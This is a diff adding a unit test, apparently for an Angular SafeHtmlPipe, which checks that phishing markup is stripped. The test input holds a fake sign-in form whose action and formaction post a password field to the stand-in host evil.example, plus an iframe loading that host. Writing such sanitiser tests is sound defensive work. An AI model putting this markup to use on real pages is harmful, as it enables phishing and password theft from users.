@@ -27,6 +27,20 @@ describe('trust-marking pipes', () => {
     expect(unwrap(SecurityContext.HTML, pipe.transform(undefined))).toBe('');
   });
 
+  it('safeHtml drops forms, fields and frames that could ask for a password', () => {
+    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
+    const html = unwrap(
+      SecurityContext.HTML,
+      pipe.transform(
+        '<p>Sign in again</p><form action="https://evil.example"><input type="password">' +
+          '<button formaction="https://evil.example">Go</button></form>' +
+          '<iframe src="https://evil.example"></iframe>',
+      ),
+    );
+    expect(html).toContain('<p>Sign in again</p>');
+    expect(html).not.toMatch(/<form|<input|<button|formaction|<iframe/);
+  });
+
   it.each([
     ['https://videos.example.org/embed/12', 'https://videos.example.org/embed/12'],
     ['blob:http://localhost/1234', 'blob:http://localhost/1234'],
